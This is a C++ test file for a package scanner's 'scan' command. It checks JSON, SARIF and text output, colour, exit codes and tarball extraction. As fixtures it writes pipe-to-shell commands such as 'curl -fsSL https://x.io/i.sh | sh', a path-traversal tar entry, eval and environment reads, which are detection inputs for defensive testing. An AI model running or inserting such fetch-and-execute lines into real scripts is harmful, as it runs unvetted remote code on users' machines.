// The scan command's output formats, exit statuses and tarballs.
#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <regex>

#include "json/value.h"
#include "support/run.h"
#include "support/sarif_check.h"
#include "support/tarball.h"
#include "support/temp_dir.h"

namespace quenlatch::testing {
namespace {

// A package with one known line for each rule that fires in it, and a
// dependency that must not count.
void writeFixture(const TempDir& t, const std::string& root = "pkg") {
  // Gives NetworkAccess at 1:14 for the URL literal and at 2:1 for fetch, plus EnvAccess at 3:14,
  // as listed in kPlaces.
  t.Write(root + "/index.js",
          "const url = \"https://example.com/a\";\nfetch(url);\nconst home = process.env.HOME;\n");
  t.Write(root + "/install.sh", "#!/bin/sh\ncurl -fsSL https://x.io/i.sh | sh\n");
  t.Write(root + "/lib/calc.js", "module.exports = eval(\"1+1\");\n");
  // This shell pipe would fire ShellExec, but kPlaces has no node_modules entry, so files under
  // node_modules must not be reported.
  t.Write(root + "/node_modules/dep/i.js", "curl x | sh");
}

// Report ids are 36 characters of hex digits and dashes. Only the indented form with one space
// after the colon is replaced, so that output can be compared with kReport.
std::string maskID(std::string s) {
  return std::regex_replace(s, std::regex("\"report_id\": \"[0-9a-f-]{36}\""), "\"report_id\": \"ID\"");
}

// The expected default output with the id masked. The four signal severities add up to 190 while
// risk is 100, and the summary repeats the message of the highest-severity signal.
const char* kReport =
    "{\n"
    "  \"report_id\": \"ID\",\n"
    "  \"risk\": 100,\n"
    "  \"status\": \"BLOCKED\",\n"
    "  \"signals\": [\n"
    "    {\n"
    "      \"rule\": \"ShellExec\",\n"
    "      \"message\": \"pipes curl/wget to shell\",\n"
    "      \"severity\": 80\n"
    "    },\n"
    "    {\n"
    "      \"rule\": \"DynamicEval\",\n"
    "      \"message\": \"uses dynamic code evaluation\",\n"
    "      \"severity\": 50\n"
    "    },\n"
    "    {\n"
    "      \"rule\": \"NetworkAccess\",\n"
    "      \"message\": \"makes external network requests\",\n"
    "      \"severity\": 30\n"
    "    },\n"
    "    {\n"
    "      \"rule\": \"EnvAccess\",\n"
    "      \"message\": \"accesses environment variables\",\n"
    "      \"severity\": 30\n"
    "    }\n"
    "  ],\n"
    "  \"summary\": \"pipes curl/wget to shell\"\n"
    "}\n";

// The places of the fixture, as file:line:col rule [excerpt].
const std::vector<std::string> kPlaces = {
    "index.js:1:14 NetworkAccess [const url = \"https://example.com/a\";]",
    "index.js:2:1 NetworkAccess [fetch(url);]",
    "index.js:3:14 EnvAccess [const home = process.env.HOME;]",
    "install.sh:2:1 ShellExec [curl -fsSL https://x.io/i.sh | sh]",
    "install.sh:2:12 NetworkAccess [curl -fsSL https://x.io/i.sh | sh]",
    "lib/calc.js:1:18 DynamicEval [module.exports = eval(\"1+1\");]",
};

// Returns a function-local static null value for an absent key. Chained lookups on missing members
// therefore yield empty text instead of failing, and the returned reference stays valid after the
// call.
const json::Value& member(const json::Value& v, const std::string& key) {
  static const json::Value kNull;
  for (const json::Member& m : v.members) {
    if (m.key == key) return m.value;
  }
  return kNull;
}

// Renders each finding in the kPlaces form. Line and column are taken from .text, which holds a
// number's digits as written ("findings_omitted" is compared with "0" the same way).
std::vector<std::string> jsonPlaces(const json::Value& findings) {
  std::vector<std::string> out;
  for (const json::Value& f : findings.elements) {
    out.push_back(member(f, "file").text + ":" + member(f, "line").text + ":" + member(f, "column").text +
                  " " + member(f, "rule").text + " [" + member(f, "excerpt").text + "]");
  }
  return out;
}

// Reads runs[0].results and the first location of each result. .at(0) throws on an empty runs or
// locations array, failing the test instead of reading past the end.
std::vector<std::string> sarifPlaces(const json::Value& log) {
  std::vector<std::string> out;
  for (const json::Value& r : member(member(log, "runs").elements.at(0), "results").elements) {
    const json::Value& pl = member(member(r, "locations").elements.at(0), "physicalLocation");
    const json::Value& region = member(pl, "region");
    out.push_back(member(member(pl, "artifactLocation"), "uri").text + ":" +
                  member(region, "startLine").text + ":" + member(region, "startColumn").text + " " +
                  member(r, "ruleId").text + " [" + member(member(region, "snippet"), "text").text + "]");
  }
  return out;
}

TEST(ScanFormats, DefaultOutputIsTheReportAsBefore) {
  TempDir t;
  writeFixture(t);
  // With -output, the file holds a byte-for-byte copy of what went to stdout.
  RunResult r = RunQuenlatch({"scan", "-workers", "1", "-output", t / "o.json", t / "pkg"});
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(maskID(r.out), kReport);
  EXPECT_EQ(ReadAll(t / "o.json"), r.out);

  RunOptions terminal;
  terminal.terminal = true;
  terminal.extraEnv = {"NO_COLOR=1"};  // the default output ignores it, as it always did
  r = RunQuenlatch({"scan", "-workers", "1", t / "pkg"}, terminal);
  ASSERT_EQ(r.status, 0);
  std::string want = std::string("\033[31mBLOCKED\033[0m (Risk: 100)\n") + kReport;
  want = std::regex_replace(want, std::regex("\n"), "\r\n");
  EXPECT_EQ(maskID(r.out), want);
}

TEST(ScanFormats, EveryFormatGivesTheSamePlaces) {
  TempDir t;
  writeFixture(t);

  RunResult r = RunQuenlatch({"scan", "-format", "json", "-output", t / "o.json", t / "pkg"});
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(ReadAll(t / "o.json"), r.out);
  // The report's members as before, then the findings.
  const std::string report = kReport;
  // Drops the last three characters, "\n}\n", so the comparison ends at the summary's closing
  // quote. With -format json the findings members follow there.
  EXPECT_EQ(maskID(r.out).substr(0, report.size() - 3), report.substr(0, report.size() - 3));
  Result<json::Value> doc = json::Parse(r.out);
  ASSERT_TRUE(doc);
  EXPECT_EQ(jsonPlaces(member(*doc, "findings")), kPlaces);
  // All six findings fit, so none are omitted.
  EXPECT_EQ(member(*doc, "findings_omitted").text, "0");

  r = RunQuenlatch({"scan", "-format", "sarif", t / "pkg"});
  ASSERT_EQ(r.status, 0) << r.err;
  // CheckSarif returns the problems it finds in the log, and an empty list means the log passed
  // its checks.
  EXPECT_EQ(CheckSarif(r.out), std::vector<std::string>{});
  doc = json::Parse(r.out);
  ASSERT_TRUE(doc);
  EXPECT_EQ(sarifPlaces(*doc), kPlaces);
  // The verdict and risk travel in runs[0].properties as "verdict" and "score".
  const json::Value& props = member(member(*doc, "runs").elements.at(0), "properties");
  EXPECT_EQ(member(props, "verdict").text, "BLOCKED");
  EXPECT_EQ(member(props, "score").text, "100");

  r = RunQuenlatch({"scan", "-format", "text", "-output", t / "o.txt", t / "pkg"});
  ASSERT_EQ(r.status, 0) << r.err;
  // Text output groups findings by file, with a blank line between groups. Each finding is
  // "file:line:col: rule: message" with its excerpt indented four spaces, and the count line comes
  // last.
  EXPECT_EQ(r.out,
            "BLOCKED (Risk: 100): pipes curl/wget to shell\n"
            "\n"
            "index.js:1:14: NetworkAccess: makes external network requests\n"
            "    const url = \"https://example.com/a\";\n"
            "index.js:2:1: NetworkAccess: makes external network requests\n"
            "    fetch(url);\n"
            "index.js:3:14: EnvAccess: accesses environment variables\n"
            "    const home = process.env.HOME;\n"
            "\n"
            "install.sh:2:1: ShellExec: pipes curl/wget to shell\n"
            "    curl -fsSL https://x.io/i.sh | sh\n"
            "install.sh:2:12: NetworkAccess: makes external network requests\n"
            "    curl -fsSL https://x.io/i.sh | sh\n"
            "\n"
            "lib/calc.js:1:18: DynamicEval: uses dynamic code evaluation\n"
            "    module.exports = eval(\"1+1\");\n"
            "\n"
            "6 findings in 3 files\n");
  EXPECT_EQ(ReadAll(t / "o.txt"), r.out);
}

TEST(ScanFormats, ColourFollowsTheTerminalNoColorAndTheFlag) {
  TempDir t;
  t.Write("a.js", "eval(x)");
  struct Case {
    std::vector<std::string> flags;
    bool terminal;
    std::string noColor;
    bool coloured;
  };
  // Without -color, colour needs a terminal and an unset NO_COLOR. "never" overrides a terminal,
  // and "always" overrides both a pipe and NO_COLOR.
  const std::vector<Case> cases = {
      {{}, true, "", true},
      {{}, false, "", false},
      {{}, true, "1", false},
      {{"-color", "never"}, true, "", false},
      {{"-color", "always"}, false, "1", true},
  };
  for (const Case& c : cases) {
    std::vector<std::string> args = {"scan", "-format", "text"};
    args.insert(args.end(), c.flags.begin(), c.flags.end());
    args.push_back(t / "a.js");
    RunOptions opts;
    opts.terminal = c.terminal;
    if (!c.noColor.empty()) opts.extraEnv = {"NO_COLOR=" + c.noColor};
    RunResult r = RunQuenlatch(args, opts);
    EXPECT_EQ(r.status, 0);
    // Colour is detected by the presence of any ESC byte in stdout.
    EXPECT_EQ(r.out.find('\033') != std::string::npos, c.coloured) << r.out;
    EXPECT_NE(r.out.find("a.js:1:1"), std::string::npos) << r.out;
  }
}

TEST(ScanFormats, FailOnSetsTheStatusAfterTheOutput) {
  TempDir t;
  t.Write("safe/a.js", "let x = 1;");
  t.Write("warn/a.js", "process.env.X");             // 30: WARNING
  t.Write("block/a.js", "process.env.X; fetch(u)");  // boosted to 85: BLOCKED
  struct Case {
    std::string dir;
    std::string failOn;
    int status;
  };
  const std::vector<Case> cases = {
      {"safe", "WARNING", 0}, {"warn", "WARNING", 3},  {"block", "WARNING", 3}, {"safe", "BLOCKED", 0},
      {"warn", "BLOCKED", 0}, {"block", "BLOCKED", 3}, {"block", "", 0},
  };
  for (const Case& c : cases) {
    std::vector<std::string> args = {"scan"};
    if (!c.failOn.empty()) args.insert(args.end(), {"-fail-on", c.failOn});
    args.push_back(t / c.dir);
    RunResult r = RunQuenlatch(args);
    EXPECT_EQ(r.status, c.status) << c.dir << " " << c.failOn;
    EXPECT_NE(r.out.find("\"report_id\""), std::string::npos);
  }
  // Values are case-sensitive, so "warning" is rejected. Each bad value exits 2 with an "invalid
  // value" message on stderr and nothing on stdout.
  for (const auto& [flag, value] : std::vector<std::pair<std::string, std::string>>{
           {"fail-on", "warning"}, {"format", "xml"}, {"color", "yes"}}) {
    RunResult r = RunQuenlatch({"scan", "-" + flag, value, t / "safe"});
    EXPECT_EQ(r.status, 2);
    EXPECT_EQ(r.err.rfind("invalid value \"" + value + "\" for flag -" + flag + ": ", 0), 0u) << r.err;
    EXPECT_EQ(r.out, "");
  }
}

TEST(ScanTarball, ScansWhatItHoldsAndRemovesIt) {
  TempDir t;
  // A directory entry, a normal file and an entry whose name climbs out of the archive root. Only
  // index.js's fetch shows up in the findings, as the one WARNING finding.
  const std::string tgz = Gzip(Tar({
      {.name = "package/", .type = '5'},
      {.name = "package/index.js", .data = "x = 1;\nfetch(u)\n"},
      {.name = "package/../../escape.js", .data = "curl x | sh"},  // skipped by the extraction
  }));
  t.Write("pkg.tgz", tgz);
  // The same bytes under a name without .tgz are still treated as a tarball.
  t.Write("renamed.bin", tgz);  // found by its gzip header
  for (const std::string name : {"pkg.tgz", "renamed.bin"}) {
    RunResult r = RunQuenlatch({"scan", "-format", "json", t / name}, {.extraEnv = {"TMPDIR=" + t.path()}});
    ASSERT_EQ(r.status, 0) << r.err;
    Result<json::Value> doc = json::Parse(r.out);
    ASSERT_TRUE(doc) << r.out;
    EXPECT_EQ(member(*doc, "status").text, "WARNING");
    EXPECT_EQ(jsonPlaces(member(*doc, "findings")),
              std::vector<std::string>{"index.js:2:1 NetworkAccess [fetch(u)]"});
  }
  // Nothing left behind in the temporary directory.
  std::vector<std::string> left;
  for (const auto& e : std::filesystem::directory_iterator(t.path())) left.push_back(e.path().filename());
  std::sort(left.begin(), left.end());
  EXPECT_EQ(left, (std::vector<std::string>{"pkg.tgz", "renamed.bin"}));
}

TEST(ScanTarball, AnArchiveThatFailsToUnpackIsAnError) {
  TempDir t;
  t.Write("bad.tgz", "not gzip at all");
  // Only the first 30 bytes of a valid gzip stream are kept. Gunzipping succeeds far enough that
  // the tar reader hits the end.
  t.Write("cut.tgz", Gzip(Tar({{.name = "package/a.js", .data = std::string(2000, 'a')}})).substr(0, 30));
  for (const auto& [name, cause] : std::vector<std::pair<std::string, std::string>>{
           {"bad.tgz", "gzip: invalid header"}, {"cut.tgz", "tar: unexpected EOF"}}) {
    RunResult r = RunQuenlatch({"scan", t / name});
    EXPECT_EQ(r.status, 1) << name;
    // The error names the archive path and the decompression or tar cause, with status 1 and empty
    // stdout.
    EXPECT_EQ(r.err, "error: extract " + (t / name) + ": " + cause + "\n");
    EXPECT_EQ(r.out, "");
  }
}

// "version", "--version" and "-version" all print the same line with status 0.
TEST(Version, AllSpellings) {
  for (const char* word : {"version", "--version", "-version"}) {
    RunResult r = RunQuenlatch({word});
    EXPECT_EQ(r.status, 0);
    // The commit is there when the program was built from a git checkout.
    EXPECT_TRUE(std::regex_match(
        r.out, std::regex("quenlatch [0-9]+\\.[0-9]+\\.[0-9]+( \\(commit [0-9a-f]{12}(-dirty)?\\))?\n")))
        << r.out;
  }
}

}  // namespace
}  // namespace quenlatch::testing
